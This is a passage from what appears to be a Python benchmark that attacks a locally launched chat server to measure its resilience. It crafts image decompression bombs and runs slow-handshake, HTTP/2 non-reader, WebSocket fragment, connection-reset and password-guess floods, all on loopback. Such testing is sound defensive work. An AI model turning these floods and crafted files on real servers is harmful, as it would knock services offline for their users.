    scan = bytes(blocks * 2 // 8 + 1)  # per block: DC difference 0, end of block: two zero bits
    return (b"\xff\xd8" + segment(0xE1, exif) + segment(0xDB, b"\0" + bytes([1] * 64))
            + segment(0xC0, struct.pack(">BHHB", 8, height, width, 1) + b"\x01\x11\x00")
            + segment(0xC4, b"\x00" + one_code) + segment(0xC4, b"\x10" + one_code)
            + segment(0xDA, b"\x01\x01\x00\x00\x3f\x00") + scan + b"\xff\xd9")


def jpeg_many_scans(side=4096, scans=499):
    """A grey progressive JPEG whose refinement scans each pass over every coefficient (a few bytes each)."""
    def segment(marker, data):
        return bytes([0xFF, marker]) + struct.pack(">H", len(data) + 2) + data
    one_code = bytes([1] + [0] * 15)
    blocks = (side // 8) ** 2
    out = (b"\xff\xd8" + segment(0xDB, b"\0" + bytes([1] * 64))
           + segment(0xC2, struct.pack(">BHHB", 8, side, side, 1) + b"\x01\x11\x00")
           + segment(0xC4, b"\x00" + one_code + b"\x00") + segment(0xC4, b"\x10" + one_code + b"\xe0")
           + segment(0xDA, b"\x01\x01\x00\x00\x00\x00") + bytes(blocks // 8))
    runs = bytes(blocks // 16384 * 15 // 8 + 1)  # end-of-band runs of 16384 blocks each
    for i in range(1, scans):
        out += segment(0xDA, b"\x01\x01\x00\x01\x3f" + (b"\x01" if i == 1 else b"\x10")) + runs
    return out + b"\xff\xd9"


def riff_chunk(kind, data):
    return kind + struct.pack("<I", len(data)) + data + b"\0" * (len(data) & 1)


def webp_flat_vp8l(width, height, rgb=(200, 10, 10)):
    """The VP8L data of a one-colour width x height image: single-symbol prefix codes, so no bits per pixel."""
    acc, nbits, out = 0, 0, bytearray()
    fields = [(0x2F, 8), (width - 1, 14), (height - 1, 14), (0, 1), (0, 3), (0, 1), (0, 1), (0, 1)]
    for symbol in (rgb[1], rgb[0], rgb[2], 255, 0):  # green, red, blue, alpha, distance
        fields += [(1, 1), (0, 1), (1, 1), (symbol, 8)]
    for value, count in fields + [(0, 7)]:
        acc |= value << nbits
        nbits += count
        while nbits >= 8:
            out.append(acc & 0xFF)
            acc >>= 8
            nbits -= 8
    return bytes(out) + bytes(4)


def webp_animation(canvas_w, canvas_h, frames):
    """An animated WebP; frames are (width, height, x, y) of one-colour lossless frames, 50 ms each."""
    body = riff_chunk(b"VP8X", bytes([0x02, 0, 0, 0]) + struct.pack("<I", canvas_w - 1)[:3]
                      + struct.pack("<I", canvas_h - 1)[:3])
    body += riff_chunk(b"ANIM", bytes(4) + struct.pack("<H", 0))
    for i, (w, h, x, y) in enumerate(frames):
        head = b"".join(struct.pack("<I", v)[:3] for v in (x // 2, y // 2, w - 1, h - 1, 50)) + b"\x02"
        body += riff_chunk(b"ANMF", head + riff_chunk(b"VP8L", webp_flat_vp8l(w, h, (i % 256, 20, 20))))
    return b"RIFF" + struct.pack("<I", 4 + len(body)) + b"WEBP" + body


def apng_flat(side=3260, frames=3):
    """An animated PNG of `frames` full frames of side x side in one colour (about 140 KB)."""
    import zlib
    data = zlib.compress((b"\0" + bytes([20, 200, 20, 255]) * side) * side, 9)
    out = b"\x89PNG\r\n\x1a\n" + png_chunk(b"IHDR", struct.pack(">IIBBBBB", side, side, 8, 6, 0, 0, 0))
    out += png_chunk(b"acTL", struct.pack(">II", frames, 0))
    sequence = 0
    for i in range(frames):
        out += png_chunk(b"fcTL", struct.pack(">IIIIIHHBB", sequence, side, side, 0, 0, 1, 10, 0, 0))
        sequence += 1
        if i == 0:
            out += png_chunk(b"IDAT", data)
        else:
            out += png_chunk(b"fdAT", struct.pack(">I", sequence) + data)
            sequence += 1
    return out + png_chunk(b"IEND", b"")


def jpeg_without_scanlines(width=8192, height=3900):
    """A grey JPEG head claiming width x height, its scan header followed by the end marker: no image data."""
    def segment(marker, data):
        return bytes([0xFF, marker]) + struct.pack(">H", len(data) + 2) + data
    one_code = bytes([1] + [0] * 15) + b"\0"
    return (b"\xff\xd8" + segment(0xDB, b"\0" + bytes([1] * 64))
            + segment(0xC0, struct.pack(">BHHB", 8, height, width, 1) + b"\x01\x11\x00")
            + segment(0xC4, b"\x00" + one_code) + segment(0xC4, b"\x10" + one_code)
            + segment(0xDA, b"\x01\x01\x00\x00\x3f\x00") + b"\xff\xd9")


EARLIER_PEAKS = [0]  # the high-water marks of the run before each reset (KiB)


def reset_peak(pid):
    """Starts the kernel's high-water mark of resident memory afresh (VmHWM), where the system allows it; the mark
    so far is kept for the run's total."""
    EARLIER_PEAKS.append(rss_kib(pid, "VmHWM"))
    try:
        with open(f"/proc/{pid}/clear_refs", "w") as f:
            f.write("5")
        return True
    except OSError:
        return False


def image_bombs(server, stop, owner):
    """The owner's uploads that took tens of seconds or hundreds of MB: huge GIF frames on a 1 x 1 screen, PNG
    text chunks of compressed zeros, a 32-megapixel JPEG turned by EXIF, a progressive JPEG of 499 scans,
    animations whose canvas is far larger than their file (a 4000 x 4000 WebP canvas with 200 frames of 1 x 1, two
    full 4000 x 4000 WebP frames from a few hundred bytes, three 3260 x 3260 APNG frames), a JPEG that claims
    8192 x 3900 and holds no image data; then an animated GIF, with the resident memory before, at its highest
    during, and after each."""
    cases = [("gif", "bomb_frames", gif_huge_frames(), ""), ("emoji", "bomb_text", png_text_bombs(), ""),
             ("emoji", "bomb_turned", jpeg_flat_turned(), ""), ("emoji", "bomb_scans", jpeg_many_scans(), ""),
             ("emoji", "anim_canvas", webp_animation(4000, 4000, [(1, 1, 0, 0)] * 200), ""),
             ("emoji", "anim_full", webp_animation(4000, 4000, [(4000, 4000, 0, 0)] * 2), ""),
             ("emoji", "anim_apng", apng_flat(), ""),
             ("emoji", "no_scans", jpeg_without_scanlines(), ""),
             ("gif", "plain_anim", images_test.gif(350, 350, 25, lambda f, p: (p // 350 + p % 350 + f) // 7), "")]
    changes = []  # when each change was asked for: the server takes 10 a minute

    def change(*args, **kwargs):
        if len(changes) >= 10:
            time.sleep(max(0.0, changes[-10] + 61 - time.monotonic()))
        changes.append(time.monotonic())
        return api(*args, **kwargs)

    for kind, name, body, declared in cases:
        before = rss_kib(server.process.pid)
        peak_known = reset_peak(server.process.pid)
        status, reply, took = change(server, "PUT", f"/expressions/{kind}/{name}", owner, body,
                                     {"Content-Type": declared or "application/octet-stream"})
        peak = rss_kib(server.process.pid, "VmHWM") if peak_known else 0
        time.sleep(1)
        after = rss_kib(server.process.pid)
        print(f"  {name:12} {len(body) / 1e6:5.1f} MB: {status} in {took:5.2f}s, resident {before / 1024:.0f} MB "
              f"before, {peak / 1024:.0f} MB at most, {after / 1024:.0f} MB 1 s after"
              + ("" if status == 200 else f" ({reply[:60]!r})"), flush=True)
        # The slot must be free again at once: a second change of the same name answers without "busy".
        change(server, "DELETE", f"/expressions/{kind}/{name}", owner)
    stop.wait()


def upload_hoarding(server, stop, owner_client):
    """A member reserves as much of the disk as the server lets them, without writing; another then uploads."""
    room = next(r["id"] for r in owner_client.snapshot["rooms"] if r["type"] == "chat")
    hoarder, other = st.Member("Hoarder"), st.Member("Other")
    sockets = [server.connect(m) for m in (hoarder, other)]
    free = json.loads(api(server, "GET", "/files/limits", hoarder)[1])["availableBytes"]
    size, held, ids = free, 0, []
    while size > 1 << 20:
        status, reply, _ = api(server, "POST", "/files", hoarder, {"roomId": room, "size": size})
        if status == 200:
            held += size
            ids.append(json.loads(reply)["id"])
        else:
            size //= 2
        if len(ids) >= 10:
            break
    status, _, _ = api(server, "POST", "/files", other, {"roomId": room, "size": free // 8})
    print(f"  one member holds {held / free:.0%} of {free / 2**30:.1f} GiB free; another's upload of an eighth: "
          f"{status}", flush=True)
    for upload in ids:
        api(server, "DELETE", f"/files/{upload}", hoarder)
    for s in sockets:
        s.close()
    stop.wait()


def password_window(server, stop, owner):
    """12 identities each give 5 wrong passwords, filling the server-wide window; the owner then changes the
    password, and clears it at the end (members lose their approval meanwhile)."""
    assert api(server, "POST", "/access/password", owner, {"password": "a password for the bench"})[0] == 200
    guessers = [st.Member(f"Guesser{i}") for i in range(13)]
    refused = 0
    for g in guessers:
        for _ in range(5):
            refused += api(server, "POST", "/access", g, {"password": "wrong guess"})[0] == 429
    status, _, took = api(server, "POST", "/access/password", owner, {"password": "another bench password"})
    cleared = api(server, "POST", "/access/password", owner, {"password": ""})[0]
    print(f"  {refused} guesses refused by the full window; the owner's change: {status} in {took:.2f}s, "
          f"clear: {cleared}", flush=True)
    stop.wait()


def json_ends(server, stop, owner):
    """A socket message and an API body with a NUL byte and more after the value."""
    sender = st.Member("Sender")
    client = server.connect(sender)
    client.send({"type": "nothing-such"})
    plain = client.recv_type("error")["error"]
    client.ws.send('{"type":"nothing-such"}\0{"type":"x"}')
    socket_reply = client.recv_type("error")["error"]
    client.close()
    status, _, _ = api(server, "PUT", "/files/limits", owner, b'{"maxFileBytes":0,"storageBytes":0}\0junk',
                       {"Content-Type": "application/json"})
    print(f"  socket message: {plain!r} as sent, {socket_reply!r} with a NUL after the value; "
          f"owner's limits body with a NUL after it: {status}", flush=True)
    stop.wait()


def text_in_frames(text, count, end=True):
    """`text` as a text message in `count` frames, all but the last of one byte (masked, as from a client);
    without `end`, its last frame does not finish it."""
    data = text.encode()
    parts = [data[i:i + 1] for i in range(count - 1)] + [data[count - 1:]]
    frames = []
    for i, part in enumerate(parts):
        opcode = 0x1 if i == 0 else 0x0
        fin = 0x80 if end and i == count - 1 else 0
        key = secrets.token_bytes(4)
        n = len(part)
        length = bytes([0x80 | n]) if n < 126 else bytes([0x80 | 126]) + n.to_bytes(2, "big")
        frames.append(bytes([fin | opcode]) + length + key + bytes(b ^ key[j % 4] for j, b in enumerate(part)))
    return b"".join(frames)


def fragment_floods(server, stop, members, frames_per_message, endless):
    """Members sending text messages cut into one-byte frames (`endless`: one message that never ends, its
    continuation frames sent on and on), reading and dropping what comes back; a member whose socket is cut
    connects again (within the admission limits)."""
    text = " " * 127 + "x"  # 128 bytes, not JSON: each message is read whole and answered with an error
    first = text_in_frames(" ", 1, end=False)
    message = text_in_frames(text, frames_per_message, end=not endless)
    if endless:
        message = message[len(first):]  # continuation frames only

    def flood(i):
        member = st.Member(f"Fragmenter{i}")
        client, pending = None, b""
        while not stop.is_set():
            try:
                if client is None:
                    client = server.connect(member)
                    client.ws.sock.setblocking(False)
                    pending = first if endless else b""
                pending = pending or message
                pending = pending[client.ws.sock.send(pending):]
                try:
                    if not client.ws.sock.recv(65536):
                        raise ConnectionError("ended")
                except BlockingIOError:
                    pass
            except BlockingIOError:
                stop.wait(0.0005)
            except Exception:
                if client is not None:
                    client.close()
                client = None
                stop.wait(0.2)  # a refused reconnect (429) is retried
        if client is not None:
            client.close()

    threads(members, flood)
    stop.wait()


def text_in_pieces(text, size):
    """`text` as a text message in frames of `size` bytes (masked, as from a client)."""
    data = text.encode()
    frames = []
    for i in range(0, len(data), size):
        part = data[i:i + size]
        first = (0x80 if i + size >= len(data) else 0) | (0x1 if i == 0 else 0x0)
        key = secrets.token_bytes(4)
        n = len(part)
        if n < 126:
            length = bytes([0x80 | n])
        elif n < 65536:
            length = bytes([0x80 | 126]) + n.to_bytes(2, "big")
        else:
            length = bytes([0x80 | 127]) + n.to_bytes(8, "big")
        frames.append(bytes([first]) + length + key + bytes(b ^ key[j % 4] for j, b in enumerate(part)))
    return b"".join(frames)


def fragmented_messages(server, stop, members, size, piece):
    """Members sending `size`-byte history requests in `piece`-byte frames, each waiting for its answer; counts
    the answers and the connections the server closed."""
    request = json.dumps({"type": "history", "roomId": str(uuid.uuid4())}).ljust(size)
    message = text_in_pieces(request, piece)
    counts = [0, 0]  # answered, closed

    def one(i):
        member = st.Member(f"Piecer{i}")
        client = None
        while not stop.is_set():
            try:
                if client is None:
                    client = server.connect(member)
                    client.recv_type("snapshot")
                client.ws.sock.sendall(message)
                client.recv_type("error", timeout=10)
                counts[0] += 1
            except Exception:
                counts[1] += client is not None
                if client is not None:
                    client.close()
                client = None
                stop.wait(0.2)
        if client is not None:
            client.close()

    threads(members, one)
    stop.wait()
    print(f"  {counts[0]} messages of {size:,} B in {piece:,}-byte frames answered, {counts[1]} connections closed",
          flush=True)


# --- What a peer costs, counted whole: each row on a fresh server, twice, plain and TLS --------------------------
# A row is one function (bench, stop) -> its own figure; `stop` is set after the row's seconds. Rows that need to
# set their attackers up first time their part themselves from `bench.seconds`.

FORK = multiprocessing.get_context("fork")
RAISED_CAP = {"BRINDLEMOOR_TEST_TRANSPORT_LIMITS": "connections=4400"}
RAISED_RATE = {"BRINDLEMOOR_TEST_TRANSPORT_LIMITS": "conn_burst=2000,conn_rate=400"}
SHARED_ADDRESS = "127.0.0.240"  # a reverse proxy's or a NAT's address: the member and a churning neighbour


def addresses(second, count):
    """`count` loopback addresses in 127.`second`.0.0/16."""
    return [f"127.{second}.{i // 250}.{i % 250 + 1}" for i in range(count)]


def in_processes(stop, jobs):
    """Runs each job(stop) in a process of its own until `stop`: one Python thread cannot keep a flood's pace."""
    shared = FORK.Event()
    procs = [FORK.Process(target=job, args=(shared,), daemon=True) for job in jobs]
    for p in procs:
        p.start()
    stop.wait()
    shared.set()
    for p in procs:
        p.join(60)
        if p.is_alive():
            p.kill()
            p.join()


def in_background(target, *args):
    t = threading.Thread(target=target, args=args)
    t.start()
    return t


class Bench:
    """A fresh server for one row: the owner has claimed it, the stored image is in place and a member is
    admitted (its socket watched; its HTTP requests are probed from a fresh address)."""

    def __init__(self, binary, tls, env, seconds):
        st.BINARY = h2.BINARY = binary
        self.owner, self.room = st.Member("Owner"), str(uuid.uuid4())
        self.server = st.Server(document_patch=community(self.owner, self.room), tls=tls, env=env)
        self.port, self.tls, self.seconds = self.server.port, tls, seconds
        store_image(self.server)
        self.owner_client = self.server.connect(self.owner)
        self.owner_client.recv_type("snapshot")
        self.owner_client.request({"type": "claim", "secret": self.server.owner_code})
        self.member = st.Member("Watcher")
        self.watcher = self.server.connect(self.member)
        self.watcher.recv_type("snapshot")

    def connect(self, source, timeout=5):
        """A new HTTP/1.1 connection from `source` (over TLS on a TLS server)."""
        s = lt.connect_from(source, self.port, timeout=timeout)
        return tls_wrap(s, ["http/1.1"]) if self.tls else s

    def close(self):
        for c in (self.owner_client, self.watcher):
            c.close()
        self.server.stop()


def non_readers(address_count, per_address, reopen, processes=8):
    """HTTP/2 clients that ask for the stored image and stop reading (`h2_non_readers`), from `processes`
    processes; the row's time runs once all have opened (at most 90 s), as opening thousands of TLS connections
    from Python takes a while."""

    def row(bench, stop):
        sources = addresses(30, address_count)
        tallies, opened, holding = FORK.Array("q", 3 * processes), FORK.Value("q", 0), threading.Event()

        def part(k):
            def job(mstop):
                tally = {}
                h2_non_readers(bench.port, mstop, per_address * len(sources[k::processes]), sources[k::processes],
                               bench.tls, reopen=reopen, tally=tally, opened=opened)
                tallies[3 * k:3 * k + 3] = [tally["opened"], tally["closed"], tally["open"]]
            return job

        clients = in_background(in_processes, holding, [part(k) for k in range(processes)])
        ready_by = time.monotonic() + 90
        while opened.value < address_count * per_address and time.monotonic() < ready_by:
            time.sleep(0.2)
        took = time.monotonic() - ready_by + 90
        time.sleep(bench.seconds)
        holding.set()
        clients.join()
        total, closed, still = (sum(tallies[i::3]) for i in range(3))
        return f"{total} opened ({took:.0f} s to open), {closed} cut by the server, {still} still open at the end"
    return row


def idle_tls(count):
    """`count` TLS connections each answered one /health and then held idle (`proven_idle_tls`)."""

    def row(bench, stop):
        report = {"pid": bench.server.process.pid}
        proven_idle_tls(bench.port, stop, count, [f"127.0.2.{i}" for i in range(1, 33)], report)
        opened = max(report.get("open", 0), 1)
        return (f"{report.get('open', 0)} open at once, resident {report['rss'] / 1024:.1f} MB: "
                f"{(report['rss'] - report['before']) / opened:.1f} KB per idle connection")
    return row


def health_answered(connect):
    """Whether /health on the connection `connect()` opens is answered 200 (not connecting counts as not)."""
    try:
        s = connect()
    except OSError:
        return False
    try:
        s.sendall(b"GET /health HTTP/1.1\r\nHost: x\r\nConnection: close\r\n\r\n")
        return s.recv(65536).startswith(b"HTTP/1.1 200")
    except OSError:
        return False
    finally:
        s.close()


class DelayLink:
    """A TCP relay on loopback that holds each direction's bytes for half of `round_trip`, and connects onward
    (from `source`) one round trip after its client did: the server sees a client on a link that slow."""

    def __init__(self, port, source, round_trip):
        self.port_to, self.source, self.delay = port, source, round_trip / 2
        self.listener = socket.socket()
        self.listener.bind(("127.0.0.1", 0))
        self.listener.listen(64)
        self.listener.settimeout(0.2)
        self.port = self.listener.getsockname()[1]
        self.closing = threading.Event()
        self.thread = in_background(self.accept)

    def accept(self):
        while not self.closing.is_set():
            try:
                client, _ = self.listener.accept()
            except socket.timeout:
                continue
            client.settimeout(None)
            threading.Thread(target=self.relay, args=(client,), daemon=True).start()

    def pump(self, src, dst):
        import queue
        q = queue.Queue()

        def deliver():
            while True:
                due, data = q.get()
                time.sleep(max(0.0, due - time.monotonic()))
                try:
                    if data is None:
                        dst.shutdown(socket.SHUT_WR)
                        return
                    dst.sendall(data)
                except OSError:
                    return

        writer = in_background(deliver)
        while True:
            try:
                data = src.recv(65536)
            except OSError:
                data = b""
            q.put((time.monotonic() + self.delay, data or None))
            if not data:
                break
        writer.join()

    def relay(self, client):
        time.sleep(2 * self.delay)
        try:
            upstream = lt.connect_from(self.source, self.port_to, timeout=10)
        except OSError:
            client.close()
            return
        down = in_background(self.pump, upstream, client)
        self.pump(client, upstream)
        down.join()
        client.close()
        upstream.close()

    def close(self):
        self.closing.set()
        self.thread.join()
        self.listener.close()


def handshake_churn(address_count, round_trip, asks=18, processes=8):
    """One half-sent ClientHello held from each of `address_count` addresses and sent again at once when cut (from
    `processes` processes), while a member on a link with `round_trip` asks /health over TLS on a new connection,
    `asks` times."""

    def row(bench, stop):
        opened = FORK.Value("q", 0)
        sources = addresses(40, address_count)
        churning = threading.Event()
        hello = lt.client_hello_head(512)
        jobs = [lambda mstop, part=sources[k::processes]: held_connections(bench.port, mstop, 1, part, hello,
                                                                           opened) for k in range(processes)]
        churn = in_background(in_processes, churning, jobs)
        link = DelayLink(bench.port, "127.0.0.248", round_trip)
        time.sleep(1)
        counted, started = opened.value, time.monotonic()
        answered = 0
        for _ in range(asks):
            answered += health_answered(
                lambda: tls_wrap(socket.create_connection(("127.0.0.1", link.port), timeout=10), ["http/1.1"]))
            time.sleep(0.2)
        rate = (opened.value - counted) / (time.monotonic() - started)
        churning.set()
        churn.join()
        link.close()
        return f"member at {round_trip * 1000:.0f} ms: {answered} of {asks} answered; {rate / 1000:.1f} k conn/s"
    return row


def reconnect_flood(first_bytes):
    """16 addresses x 256 connections sending `first_bytes` (or nothing), each opened again at once when cut."""

    def row(bench, stop):
        opened = FORK.Value("q", 0)
        held_connections(bench.port, stop, 256, [f"127.0.0.{i}" for i in range(1, 17)], first_bytes, opened)
        return f"{opened.value} connections opened"
    return row


def member_reserve(variant):
    """Strangers from 16 addresses hold the shared body budget and four members each hold two declared 4 MiB
    bodies (`variant`: as members; after the owner set a server password, which leaves them unapproved; after
    they left the community) while another member (the owner) uploads eight 512 KiB chunks."""

    def row(bench, stop):
        server = bench.server
        holders = [st.Member(f"Holder{i}") for i in range(4)]
        for m in holders:
            c = server.connect(m)  # admitted: a member from here on
            c.recv_type("snapshot")
            c.close()
        if variant == "password":
            assert api(server, "POST", "/access/password", bench.owner, {"password": "a bench password"})[0] == 200
        elif variant == "left":
            for m in holders:
                assert api(server, "POST", "/membership/leave", m, {})[0] == 200
        held = threading.Event()
        threads_ = [in_background(declared_body_holders_from, server.port, held, 13, BODY, f"127.0.1.{i}")
                    for i in range(1, 17)]
        threads_ += [in_background(declared_body_holders_from, server.port, held, 2, 4 * 1024 * 1024,
                                   f"127.0.5.{i + 1}", server.token(m, lifetime=3600))
                     for i, m in enumerate(holders)]
        time.sleep(2)
        counts = [0, 0, 0]
        member_chunk_uploads(server, stop, bench.owner, bench.room, counts, limit=8)
        stop.wait()
        held.set()
        for t in threads_:
            t.join()
        return f"member's 512 KiB chunks: {counts[1]} of {counts[0]} stored, {counts[2]} answered 503"
    return row


def second_connection(bench, stop):
    """2,048 addresses each keep two connections alive (the connection cap's worth) while a client holding one
    kept-alive connection asks /health on a second, new connection about once a second."""
    opened = FORK.Value("q", 0)
    sources = addresses(50, 2048)
    holding = threading.Event()
    jobs = [lambda mstop, part=sources[k::4]: kept_alive_health(bench.port, mstop, 2, part, bench.tls,
                                                                 opened=opened) for k in range(4)]
    holders = in_background(in_processes, holding, jobs)
    ready_by = time.monotonic() + 30
    while opened.value < 4000 and time.monotonic() < ready_by:
        time.sleep(0.2)
    request = b"GET /health HTTP/1.1\r\nHost: x\r\n\r\n"
    first = None
    answered = asked = lost = 0
    end = time.monotonic() + bench.seconds
    while time.monotonic() < end:
        try:
            if first is None:
                first = bench.connect("127.0.0.244")
                first.sendall(request)
                first.recv(65536)
            else:
                first.sendall(request)
                if not first.recv(65536):
                    raise ConnectionResetError
        except OSError:
            lost += first is not None
            first = None
        asked += 1
        answered += health_answered(lambda: bench.connect("127.0.0.244"))
        time.sleep(0.8)
    if first is not None:
        first.close()
    holding.set()
    holders.join()
    return (f"second connection answered {answered} of {asked} ({opened.value} attackers' connections; first lost "
            f"{lost} times)")


MEMBER_REQUEST = b"GET /files/limits HTTP/1.1\r\nHost: x\r\nOrigin: %s\r\nAuthorization: Bearer %s\r\n\r\n"


def behind_a_neighbour(probe):
    """A neighbour behind the member's address keeps 260 connections alive from it (past its share of 256, so it
    churns) while `probe(bench, request, end)` measures what the member gets from the same address."""

    def row(bench, stop):
        churning = threading.Event()
        neighbour = in_background(in_processes, churning, [
            lambda mstop: kept_alive_health(bench.port, mstop, 260, [SHARED_ADDRESS], bench.tls)])
        time.sleep(2)
        request = MEMBER_REQUEST % (st.ORIGIN.encode(), bench.server.token(bench.member, lifetime=3600).encode())
        figure = probe(bench, request, time.monotonic() + bench.seconds)
        churning.set()
        neighbour.join()
        return figure
    return row


def new_connections(bench, request, end):
    """A new connection every 1.5 s, its request sent as soon as it is open."""
    cut = asked = 0
    while time.monotonic() < end:
        asked += 1
        try:
            s = bench.connect(SHARED_ADDRESS)
            s.sendall(request)
            if not s.recv(65536).startswith(b"HTTP/1.1 "):
                raise ConnectionResetError
            s.close()
        except OSError:
            cut += 1
        time.sleep(1.5)
    return f"member's new connections cut before their answer: {cut} of {asked}"


def kept_alive(bench, request, end):
    """One kept-alive connection asked again every 1.5 s; one found closed is counted lost and opened again."""
    conn, lost, asked = None, 0, 0
    while time.monotonic() < end:
        try:
            conn = conn or bench.connect(SHARED_ADDRESS)
        except OSError:
            time.sleep(0.2)
            continue
        asked += 1
        try:
            conn.sendall(request)
            if not conn.recv(65536).startswith(b"HTTP/1.1 "):
                raise ConnectionResetError
        except OSError:
            lost += 1
            conn.close()
            conn = None
        time.sleep(1.5)
    if conn is not None:
        conn.close()
    return f"member's kept-alive connection lost {lost} of {asked} asks"


def h2_file_downloads(bench, request, end, pace=4 * 1024 * 1024):
    """The stored image downloaded again and again on one HTTP/2 connection, read at about `pace` bytes/s; a
    connection sent GOAWAY is replaced after its download (one sent GOAWAY while idle, before the request came, is
    replaced and the download asked again: giving way while idle is fair). Counts apart the connections that
    ended before the response began."""
    conn, stream = None, 1
    downloads = finished = goaways = cut = unanswered = 0
    while time.monotonic() < end:
        told_to_go = answering = False
        try:
            if conn is None:
                conn, stream = h2.RawH2(bench.port, tls=bench.tls, source=SHARED_ADDRESS), 1
                conn.sock.settimeout(10)
            conn.send(h2.frame(h2.HEADERS, h2.END_HEADERS | h2.END_STREAM, stream, h2.header_block(
                [(":method", "GET"), (":scheme", "https" if bench.tls else "http"), (":path", IMAGE_PATH),
                 (":authority", "a")])))
            while True:
                f = conn.read_frame()
                if f is None:
                    raise ConnectionResetError
                kind, flags, sid, payload = f
                if kind == h2.GOAWAY:
                    if struct.unpack(">I", payload[:4])[0] & 0x7FFFFFFF < stream:
                        raise BlockingIOError  # sent while idle, before this request
                    told_to_go = True
                elif sid == stream and not answering:
                    answering = True
                    downloads += 1
                if kind == h2.DATA and sid == stream and payload:
                    inc = struct.pack(">I", len(payload))
                    conn.send(h2.frame(h2.WINDOW_UPDATE, 0, 0, inc) + h2.frame(h2.WINDOW_UPDATE, 0, stream, inc))
                    time.sleep(len(payload) / pace)
                if sid == stream and (kind == h2.RST_STREAM or (flags & h2.END_STREAM and kind in (h2.HEADERS,
                                                                                                   h2.DATA))):
                    finished += kind != h2.RST_STREAM
                    break
            goaways += told_to_go
            stream += 2
            if told_to_go:
                conn.close()
                conn = None
        except BlockingIOError:
            conn.close()
            conn = None
        except OSError:  # refused, or cut before its answer or during it
            cut += answering
            unanswered += not answering
            if conn is not None:
                conn.close()
            conn = None
            time.sleep(0.2)
    if conn is not None:
        conn.close()
    return (f"HTTP/2 downloads: {finished} of {downloads} finished, {goaways} sent GOAWAY during the download, "
            f"{cut} cut; {unanswered} connections refused or cut before the answer")


def reset_flood(port, source, per_second, stop, made):
    """Connections opened from `source` and closed at once with a reset, `per_second` of them."""
    linger = struct.pack("ii", 1, 0)
    next_at, n = time.monotonic(), 0
    while not stop.is_set():
        s = socket.socket()
        s.setsockopt(socket.SOL_SOCKET, socket.SO_LINGER, linger)
        try:
            s.bind((source, 0))
            s.connect(("127.0.0.1", port))
        except OSError:
            pass
        s.close()
        n += 1
        if n % 100 == 0:
            with made.get_lock():
                made.value += 100
            next_at += 100 / per_second
            ahead = next_at - time.monotonic()
            if ahead > 0:
                time.sleep(ahead)
            elif ahead < -1:
                next_at = time.monotonic()  # behind: no catching up in a burst


def accept_pause(target):
    """TLS handshakes timed from a fresh address every 50 ms while 12,000 connections a second from two
    addresses are reset (`target`: "server" its port, "closed" a port nothing listens on, None no flood)."""

    def row(bench, stop):
        made = FORK.Value("q", 0)
        flooding = threading.Event()
        port = bench.port if target == "server" else st.free_port()
        jobs = [lambda mstop, source=source: reset_flood(port, source, 3000, mstop, made)
                for source in ("127.0.0.231", "127.0.0.232") * 2] if target else []
        flood = in_background(in_processes, flooding, jobs)
        time.sleep(1)
        took = []
        began, counted = time.monotonic(), made.value
        while not stop.is_set():
            started = time.monotonic()
            try:
                bench.connect("127.0.0.246").close()
                took.append(time.monotonic() - started)
            except OSError:
                took.append(float("inf"))
            stop.wait(0.05)
        rate = (made.value - counted) / (time.monotonic() - began)
        flooding.set()
        flood.join()
        took.sort()
        ms = [took[min(len(took) - 1, int(q * len(took)))] * 1000 for q in (0.5, 0.9, 0.99)]
        return (f"TLS handshake p50 {ms[0]:.1f} ms, p90 {ms[1]:.1f} ms, p99 {ms[2]:.1f} ms of {len(took)}; "
                f"flood {rate / 1000:.1f} k/s")
    return row


def nat_restart(bench, stop, clients=600, within=3.0, processes=6):
    """`clients` behind one address each ask /health over TLS on a new connection, spread over `within` seconds
    after the (fresh) server started, trying again 0.5 s after each refusal; from `processes` processes, so that
    the clients' own handshakes do not set the pace."""
    served = FORK.Array("d", [-1.0] * clients)
    refused = FORK.Array("b", clients)
    began = time.monotonic()

    def client(i):
        time.sleep(max(0.0, began + i * within / clients - time.monotonic()))
        while time.monotonic() - began < 60:
            if health_answered(lambda: bench.connect("127.0.0.245")):
                served[i] = time.monotonic() - began
                return
            refused[i] = 1
            time.sleep(0.5)

    def part(k):
        return lambda mstop: threads(len(range(k, clients, processes)), lambda n: client(k + n * processes))

    asking = threading.Event()
    parts = in_background(in_processes, asking, [part(k) for k in range(processes)])
    asking.set()  # each process ends once its clients are served (or gave up)
    parts.join()
    done = [t for t in served if t >= 0]
    return (f"{sum(refused)} of {clients} refused at first; {len(done)} served, the last after "
            f"{max(done, default=0):.1f} s")


# name, modes, server environment, row. Keep one entry per line: other branches add theirs.
ROWS = [
    ("HTTP/2 non-readers, 16 x 256, held", ("tls", "plain"), None, non_readers(16, 256, reopen=False)),
    ("HTTP/2 non-readers, 16 x 256, reconnecting", ("plain",), None, non_readers(16, 256, reopen=True)),
    ("4,096 HTTP/2 non-readers held (cap 4,400)", ("tls",), RAISED_CAP, non_readers(32, 128, reopen=False)),
    ("idle TLS: 1,024 proven idle", ("tls",), None, idle_tls(1024)),
    ("idle TLS: 4,096 proven idle (cap 4,400)", ("tls",), RAISED_CAP, idle_tls(4096)),
    ("handshake churn, 1,024 addresses, member 100 ms", ("tls",), None, handshake_churn(1024, 0.1)),
    ("handshake churn, 1,024 addresses, member 300 ms", ("tls",), None, handshake_churn(1024, 0.3)),
    ("handshake churn, 512 addresses, member 100 ms", ("tls",), None, handshake_churn(512, 0.1)),
    ("reconnect flood: 16 x 256 idle", ("tls",), None, reconnect_flood(b"")),
    ("reconnect flood: 16 x 256 ClientHellos of 131,000 B", ("tls",), None,
     reconnect_flood(lt.client_hello_head(131000))),
    ("member reserve: four members hold 2 x 4 MiB", ("plain",), None, member_reserve("members")),
    ("member reserve: the four unapproved (password)", ("plain",), None, member_reserve("password")),
    ("member reserve: the four left", ("plain",), None, member_reserve("left")),
    # socket volume per member: among the earlier attacks ("32 members x 4 sockets, 249,999 B unknown types")
    ("second connection, 2,048 addresses hold two", ("plain", "tls"), None, second_connection),
    ("shared address: member's new connections", ("plain", "tls"), None, behind_a_neighbour(new_connections)),
    ("shared address: member's kept-alive connection", ("plain", "tls"), None, behind_a_neighbour(kept_alive)),
    ("shared address: member's HTTP/2 file downloads", ("plain", "tls"), None,
     behind_a_neighbour(h2_file_downloads)),
    ("accept pause: no flood", ("tls",), None, accept_pause(None)),
    ("accept pause: 12 k/s reset flood, 2 addresses", ("tls",), None, accept_pause("server")),
    ("accept pause: the same flood at a closed port", ("tls",), None, accept_pause("closed")),
    ("NAT after a restart: 600 clients, one address", ("tls",), None, nat_restart),
    ("NAT after a restart: 600 clients, burst 2,000 rate 400", ("tls",), RAISED_RATE, nat_restart),
]


def run_row(name, mode, row, binary, label, env, seconds):
